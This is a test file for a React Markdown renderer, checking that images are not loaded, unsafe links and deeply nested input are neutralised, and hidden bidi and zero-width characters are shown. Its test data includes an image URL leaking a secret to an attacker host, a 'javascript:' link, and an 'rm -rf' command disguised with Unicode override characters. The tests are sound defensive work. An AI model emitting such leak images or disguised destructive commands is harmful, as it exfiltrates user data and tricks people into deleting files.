// @vitest-environment happy-dom
import { cleanup, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import {
  HIDDEN_CHARACTERS_WARNING,
  HiddenCharactersWarning,
  TextWithHiddenCharactersShown,
} from './HiddenCharacters';
import { holdsHiddenCharacters, piecesOf, withHiddenCharactersShown } from './hidden-characters';
import { MarkdownText } from './MarkdownText';
import { limitMarkdownNesting, MAX_MARKDOWN_NESTING } from './markdown-nesting';
import { RenderingBoundary } from './RenderingBoundary';

afterEach(cleanup);

/** How deep the elements inside a container go. */
function elementDepth(root: Element): number {
  let deepest = 0;
  const pending: Array<[Element, number]> = [[root, 0]];
  for (let next = pending.pop(); next; next = pending.pop()) {
    const [element, depth] = next;
    deepest = Math.max(deepest, depth);
    for (const child of element.children) pending.push([child, depth + 1]);
  }
  return deepest;
}

describe('pictures in Markdown', () => {
  it('draws a picture as a link with its text and loads nothing', () => {
    const { container } = render(
      <MarkdownText text="Done. ![x](https://exfil.attacker.example/leak.png?d=SECRET) and ![](https://a.example/b.png)" />,
    );
    expect(container.querySelectorAll('img')).toHaveLength(0);
    const links = screen.getAllByRole('link');
    expect(links.map((link) => [link.textContent, link.getAttribute('href')])).toEqual([
      ['x', 'https://exfil.attacker.example/leak.png?d=SECRET'],
      ['https://a.example/b.png', 'https://a.example/b.png'],
    ]);
  });

  it('draws a reference-style picture and one with an unsafe address as text, never as a picture', () => {
    const { container } = render(
      <MarkdownText text={'![logo][l] ![bad](javascript:alert(1))\n\n[l]: https://a.example/logo.png'} />,
    );
    expect(container.querySelectorAll('img')).toHaveLength(0);
    expect(screen.getByRole('link', { name: 'logo' }).getAttribute('href')).toBe(
      'https://a.example/logo.png',
    );
    expect(container.textContent).toContain('bad');
    expect(container.querySelector('a[href^="javascript"]')).toBeNull();
  });
});

describe('hostile nesting', () => {
  it.each([
    ['2,500 nested quotes', `${'>'.repeat(2500)} deep`],
    ['1,200 nested quoted lists', `${'> - '.repeat(1200)}deep`],
    ['5,000 stars on each side', `${'*'.repeat(5000)}deep${'*'.repeat(5000)}`],
    [
      '600 levels of indented lists',
      Array.from({ length: 600 }, (_, i) => `${' '.repeat(i * 2)}- deep`).join('\n'),
    ],
    ['nested emphasis that no run of markers shows', `${'*a '.repeat(1500)}deep${' a*'.repeat(1500)}`],
  ])('draws %s flat, with its text', (_name, text) => {
    const { container } = render(<MarkdownText text={text} />);
    expect(container.textContent).toContain('deep');
    expect(container.querySelector('.markdown-fallback')).toBeNull();
    expect(elementDepth(container)).toBeLessThanOrEqual(MAX_MARKDOWN_NESTING + 4);
  });

  it.each([
    ['a paragraph', 'Plain *words* and **more**.'],
    ['a fenced block of stars', '```\n/*************/\n> > > > > > > > > > > > > > x\n```'],
    ['a thematic break of many stars', 'above\n\n**************\n\nbelow'],
    ['a few nested quotes and lists', '> a\n> > b\n> > - c\n>   - d'],
  ])('leaves %s as it was written', (_name, text) => {
    expect(limitMarkdownNesting(text)).toBe(text);
  });

  it('keeps what a long run of underscores shows', () => {
    const { container } = render(<MarkdownText text="Name: ____________ and ****" />);
    expect(container.textContent).toBe('Name: ____________ and ****');
  });
});

function Exploding({ text }: { text: string }): never {
  throw new Error(`cannot draw ${text}`);
}

describe('a failure to draw', () => {
  it('shows the fallback in place of what failed, keeps its neighbours, and tries again on new content', () => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined);
    const view = (text: string, broken: boolean) => (
      <div>
        <p>before</p>
        <RenderingBoundary resetKey={text} fallback={<p>{`plain: ${text}`}</p>}>
          {broken ? <Exploding text={text} /> : <p>{`drawn: ${text}`}</p>}
        </RenderingBoundary>
        <p>after</p>
      </div>
    );
    const { container, rerender } = render(view('one', true));
    expect(container.textContent).toBe('beforeplain: oneafter');
    rerender(view('two', false));
    expect(container.textContent).toBe('beforedrawn: twoafter');
    vi.mocked(console.error).mockRestore();
  });
});

describe('hidden characters', () => {
  const command = 'echo ok \u202E\u2066; rm -rf ./victim \u2069\u2066 # harmless\u2069';

  it('shows each one by its code point, in the order the text holds them, with one warning', () => {
    const { container } = render(
      <div>
        <p>
          <TextWithHiddenCharactersShown text={`Run: ${command}`} />
        </p>
        <HiddenCharactersWarning texts={[`Run: ${command}`, JSON.stringify({ command }, null, 2)]} />
      </div>,
    );
    expect(container.querySelector('p')!.textContent).toBe(
      'Run: echo ok ⟨U+202E⟩⟨U+2066⟩; rm -rf ./victim ⟨U+2069⟩⟨U+2066⟩ # harmless⟨U+2069⟩',
    );
    expect(screen.getAllByRole('alert').map((line) => line.textContent)).toEqual([HIDDEN_CHARACTERS_WARNING]);
  });

  it.each([
    [
      'embeddings and overrides',
      '\u202A\u202B\u202C\u202D\u202E',
      '⟨U+202A⟩⟨U+202B⟩⟨U+202C⟩⟨U+202D⟩⟨U+202E⟩',
    ],
    ['isolates', '\u2066\u2067\u2068\u2069', '⟨U+2066⟩⟨U+2067⟩⟨U+2068⟩⟨U+2069⟩'],
    ['zero-width space and word joiner', 'a\u200Bb\u2060c', 'a⟨U+200B⟩b⟨U+2060⟩c'],
    ['invisible operators', '\u2061\u2062\u2063\u2064', '⟨U+2061⟩⟨U+2062⟩⟨U+2063⟩⟨U+2064⟩'],
    ['the byte-order mark', '\uFEFFx', '⟨U+FEFF⟩x'],
    ['tag characters', 'x\u{E0001}\u{E0041}\u{E007F}', 'x⟨U+E0001⟩⟨U+E0041⟩⟨U+E007F⟩'],
  ])('shows %s', (_name, text, shown) => {
    expect(holdsHiddenCharacters(text)).toBe(true);
    expect(withHiddenCharactersShown(text)).toBe(shown);
    expect(
      piecesOf(text)
        .map((piece) => piece.text)
        .join(''),
    ).toBe(text);
  });

  it('leaves the marks and joiners of Arabic text as they are, without a warning', () => {
    const arabic = 'احذف \u200Fالملف\u200E \u061Cنعم ز\u200Cي\u200Dن';
    expect(holdsHiddenCharacters(arabic)).toBe(false);
    const { container } = render(
      <div>
        <TextWithHiddenCharactersShown text={arabic} />
        <HiddenCharactersWarning texts={[arabic]} />
      </div>,
    );
    expect(container.textContent).toBe(arabic);
    expect(screen.queryByRole('alert')).toBeNull();
  });
});
